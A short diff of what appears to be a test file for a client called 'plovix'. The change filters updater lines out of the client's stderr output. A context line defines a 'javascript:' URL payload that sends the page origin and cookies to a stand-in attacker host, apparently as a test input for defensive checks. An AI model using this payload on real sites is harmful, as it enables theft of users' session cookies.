@@ -88,7 +88,10 @@ def evil_paths(box):
 
 
 def plovix_lines(client):
-    return [l for l in client.stderr_text().splitlines() if l.startswith("plovix")]
+    """The client's own diagnostics, without the update check's line (its test feed host
+    answers 404 some seconds after start)."""
+    return [l for l in client.stderr_text().splitlines()
+            if l.startswith("plovix") and not l.startswith("plovix-updater: ")]
 
 
 EXFILTRATE = f"javascript:fetch('https://{EVIL_HOST}/x?'+origin+document.cookie)"
